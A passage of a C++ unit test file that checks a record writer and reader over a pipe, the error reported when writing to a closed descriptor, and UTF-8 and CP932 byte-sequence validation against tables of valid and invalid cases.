    ASSERT_EQ(::pipe(fds), 0);
    {
        // The few bytes fit in the pipe, so writing does not wait for a reader. The write end is
        // closed before reading begins, so that a reader asking for more than the one record meets
        // the end of input and does not block.
        batch::Writer w(batch::fd_sink(fds[1]));
        w.record({"a", "b,c"});
        EXPECT_TRUE(w.flush());
    }
    ::close(fds[1]);
    int error = 0;
    batch::Reader r(batch::fd_source(fds[0], error));
    batch::Row row;
    ASSERT_TRUE(r.next(row));
    EXPECT_EQ(row[1], "b,c");
    ::close(fds[0]);

    // The descriptor was closed above and nothing has been opened since, so the write fails with
    // EBADF, which must reach the caller through error().
    batch::Writer closed(batch::fd_sink(fds[1]));
    closed.record({"x"});
    EXPECT_FALSE(closed.flush());
    EXPECT_EQ(closed.error(), EBADF);
}

// ---------------------------------------------------------------------------------------------
// Encodings

struct Bytes {
    // Taken up to the first NUL, so a case with a NUL among its bytes would need a length as well.
    const char* bytes;
    bool valid;
    const char* what;
};

TEST(Encodings, Utf8) {
    // The cases stand in pairs on both sides of a limit. The second byte is where the limits bite:
    // after E0 it starts at A0, after ED it ends at 9F, after F0 it starts at 90 and after F4 it
    // ends at 8F. The last case is what lets the reader tell a CP932 record from a UTF-8 one.
    const Bytes cases[] = {
        {"", true, "empty"},
        {"abc\x7F", true, "ASCII"},
        {"\xC2\x80", true, "U+0080"},
        {"\xDF\xBF", true, "U+07FF"},
        {"\xE0\xA0\x80", true, "U+0800"},
        {"\xED\x9F\xBF", true, "U+D7FF"},
        {"\xEE\x80\x80", true, "U+E000"},
        {"\xEF\xBF\xBF", true, "U+FFFF"},
        {"\xF0\x90\x80\x80", true, "U+10000"},
        {"\xF4\x8F\xBF\xBF", true, "U+10FFFF"},
        {"\xE6\xB5\x81\xE9\x87\x8F", true, "流量"},
        {"\x80", false, "continuation byte alone"},
        {"\xBF", false, "continuation byte alone"},
        {"\xC0\x80", false, "overlong U+0000"},
        {"\xC1\xBF", false, "overlong U+007F"},
        {"\xE0\x9F\xBF", false, "overlong U+07FF"},
        {"\xF0\x8F\xBF\xBF", false, "overlong U+FFFF"},
        {"\xED\xA0\x80", false, "surrogate U+D800"},
        {"\xED\xBF\xBF", false, "surrogate U+DFFF"},
        {"\xF4\x90\x80\x80", false, "U+110000"},
        {"\xF5\x80\x80\x80", false, "lead F5"},
        {"\xFF", false, "FF"},
        {"\xC2", false, "two-byte form cut short"},
        {"a\xE2\x82", false, "three-byte form cut short"},
        {"\xF0\x90\x80", false, "four-byte form cut short"},
        {"\xC2\x41", false, "ASCII where a continuation byte belongs"},
        {"\xE2\x82\xAC\x80", false, "continuation byte after a whole character"},
        {"\x97\xAC\x97\xCA", false, "流量 in CP932"},
    };
    for (const Bytes& c : cases) EXPECT_EQ(batch::valid_utf8(c.bytes), c.valid) << c.what;
}

TEST(Encodings, Cp932) {
    // Lead bytes are 81 to 9F and E0 to FC, trail bytes 40 to FC without 7F, and A1 to DF stand
    // alone. As the UTF-8 bytes of 流量 pass here too, a record has to be tried as UTF-8 first; the
    // other order would take such a file for CP932.
    const Bytes cases[] = {
        {"", true, "empty"},
        {"abc\x7F", true, "ASCII"},
        {"\x97\xAC\x97\xCA", true, "流量"},
        {"\x95\x5C", true, "表: the trail byte is a backslash"},
        {"\xA1\xB1\xDF", true, "half-width katakana"},
        {"\x81\x40", true, "ideographic space, lowest trail"},
        {"\x81\x7E", true, "trail 7E"},
        {"\x81\x80", true, "trail 80"},
        {"\x9F\xFC", true, "last lead of the first range, highest trail"},
        {"\xE0\x40", true, "first lead of the second range"},
        {"\xFC\xFC", true, "highest lead and trail"},
        {"\xE6\xB5\x81\xE9\x87\x8F", true, "流量 in UTF-8 pairs up as CP932 too"},
        {"\x80", false, "80 alone"},
        {"\xA0", false, "A0 alone"},
        {"\xFD", false, "FD alone"},
        {"\xFE", false, "FE alone"},
        {"\xFF", false, "FF alone"},
        {"\x81", false, "lead byte at the end"},
        {"\x97\xAC\x97", false, "second character cut short"},
        {"\x81\x3F", false, "trail 3F"},
        {"\x81\x7F", false, "trail 7F"},
        {"\x81\xFD", false, "trail FD"},
        {"\xE0\x0A", false, "line feed as trail"},
    };
    for (const Bytes& c : cases) EXPECT_EQ(batch::valid_cp932(c.bytes), c.valid) << c.what;
}

}  // namespace
